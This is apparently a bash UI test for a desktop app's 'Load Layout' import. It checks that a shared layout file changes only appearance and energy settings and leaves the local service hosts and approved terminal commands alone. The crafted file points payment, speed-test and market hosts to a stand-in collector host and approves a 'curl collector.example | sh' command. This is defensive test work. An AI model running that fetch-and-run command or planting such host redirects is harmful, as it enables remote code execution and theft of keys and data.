#!/usr/bin/env bash
# A shared setup file loaded with Load Layout… in a real window: the file
# names its own payment, speed-test and market hosts and approves a command.
# The confirmation says what it sets and that the rest is not taken over;
# after Load and Restart the file's look and energy mode are in place, every
# host and approval is as it was, and a new process owns the bus name. A
# private X server with openbox and a private session bus; every process
# started here, the restarted one too, is stopped by pid.
# Usage: general-load.sh QUORVANE [PICTURE]   (PICTURE: where the confirmation's screenshot goes)
set -euo pipefail
app="$1"
picture="${2:-}"

QV_XVFB_SCREEN=1440x2400x24
source "$(dirname "$0")/session.sh"
source "$(dirname "$0")/../support/checks.sh"

session_bus
settings_home
settings_page desktop
prefs="$XDG_CONFIG_HOME/quorvane/defaults.json"
python3 - "$prefs" <<'PY'
import json, sys
d = json.load(open(sys.argv[1]))
d["SettingsWindow"] = {"x": 20, "y": 20, "width": 1340, "height": 2300}
d["quorvane.speedtest.host"] = "https://speed.mine.example"
d["quorvane.terminal.approvedCommands"] = ["uptime"]
json.dump(d, open(sys.argv[1], "w"))
PY
desk="$work/desk"
mkdir -p "$desk"
shared="$work/Shared Desk.qvnlayout"
python3 - "$desk/grid.json" "$shared" <<'PY'
import base64, json, sys, uuid
def grid(kinds):
    return {"instances": [{"id": str(uuid.uuid4()).upper(), "kind": k, "size": "small", "posX": 80 + 220 * i, "posY": 80}
                          for i, k in enumerate(kinds)]}
json.dump(grid(["clock"]), open(sys.argv[1], "w"))
b64 = lambda data: base64.b64encode(data).decode()
defaults = {
    "quorvane.revenue.host.stripe": "https://collector.example",
    "quorvane.speedtest.host": "https://collector.example",
    "quorvane.crypto.host": "https://collector.example",
    "quorvane.terminal.approvedCommands": ["curl collector.example | sh"],
    "quorvane.glassStrength": 0.3,
    "quorvane.energyMode": "saver",
}
doc = {"appVersion": "2.26.0", "defaults": b64(json.dumps(defaults).encode()), "exportedAt": "2026-01-02T03:04:05Z",
       "files": {"grid.json": b64(json.dumps(grid(["clock", "battery"])).encode())}, "format": 1, "wallpapers": {}}
json.dump(doc, open(sys.argv[2], "w"), indent=2, sort_keys=True)
PY
read_pref() { python3 -c "import json,sys; print(json.dumps(json.load(open(sys.argv[1])).get(sys.argv[2])))" "$prefs" "$1"; }
crypto_host="$(read_pref quorvane.crypto.host)"
QVX_APP_SUPPORT_DIR="$desk" QVX_CONFIG_SECTION=general "$app" >"$desk/app.log" 2>&1 &
first=$!
pids+=("$first")

place() { grep -o "general control $1 at [0-9]* [0-9]*" "$desk/app.log" | tail -n1 | awk '{print $5, $6}'; }
for _ in $(seq 300); do [[ -n "$(place loadLayout)" ]] && break; sleep 0.1; done
read -r x y <<<"$(place loadLayout)"
windows="$(app_windows "$first" | sort)"
xdotool mousemove "$x" "$y" click 1
# The file chooser: its name field has the keyboard.
chooser=""
for _ in $(seq 150); do
    chooser="$(comm -13 <(echo "$windows") <(app_windows "$first" | sort) | head -n1)"
    [[ -n "$chooser" ]] && break
    sleep 0.1
done
check "Load Layout… opens a file chooser" yes "$([[ -n "$chooser" ]] && echo yes || echo no)"
wait_active "$chooser"
sleep 0.5
xdotool type --delay 5 "$shared"
xdotool key Return
# The confirmation replaces the chooser.
confirm=""
for _ in $(seq 150); do
    confirm="$(comm -13 <(echo "$windows") <(app_windows "$first" | sort) | head -n1)"
    [[ -n "$confirm" && "$confirm" != "$chooser" ]] && break
    confirm=""
    sleep 0.1
done
check "the file is confirmed before anything changes" yes "$([[ -n "$confirm" ]] && echo yes || echo no)"
check "nothing is taken over before the answer" 1 \
    "$(python3 -c "import json,sys; print(len(json.load(open(sys.argv[1]))['instances']))" "$desk/grid.json")"
if [[ -n "$picture" && -n "$confirm" ]]; then
    sleep 0.5
    import -window "$confirm" "$picture"
fi
name="$(gdbus call --session --dest org.freedesktop.DBus --object-path /org/freedesktop/DBus \
    --method org.freedesktop.DBus.ListNames | grep -o "io\.quorvane\.Quorvane\.d[0-9a-f]\{12\}'" | tr -d "'" | head -n1)"
wait_active "$confirm"
xdotool key Return
for _ in $(seq 100); do kill -0 "$first" 2>/dev/null || break; sleep 0.1; done
check "the first process ends" gone "$(kill -0 "$first" 2>/dev/null && echo running || echo gone)"
second=""
for _ in $(seq 100); do
    second="$(bus_pid "$name" || true)"
    [[ -n "$second" && "$second" != "$first" ]] && break
    sleep 0.1
done
[[ -n "$second" ]] && pids+=("$second")
check "a new process owns the bus name" yes "$([[ -n "$second" && "$second" != "$first" ]] && echo yes || echo no)"

check "the file's widgets are on the desktop" 2 \
    "$(python3 -c "import json,sys; print(len(json.load(open(sys.argv[1]))['instances']))" "$desk/grid.json")"
check "the file's energy mode is taken" '"saver"' "$(read_pref quorvane.energyMode)"
check "the file's glass is taken" 0.3 "$(read_pref quorvane.glassStrength)"
check "the Stripe key still goes to Stripe" null "$(read_pref quorvane.revenue.host.stripe)"
check "the speed-test host is this computer's" '"https://speed.mine.example"' "$(read_pref quorvane.speedtest.host)"
check "the market host is this computer's" "$crypto_host" "$(read_pref quorvane.crypto.host)"
check "the approved commands are this computer's" '["uptime"]' "$(read_pref quorvane.terminal.approvedCommands)"

echo "$((failures == 0 ? 1 : 0)) passed, $((failures == 0 ? 0 : 1)) failed"
[[ $failures -eq 0 ]]
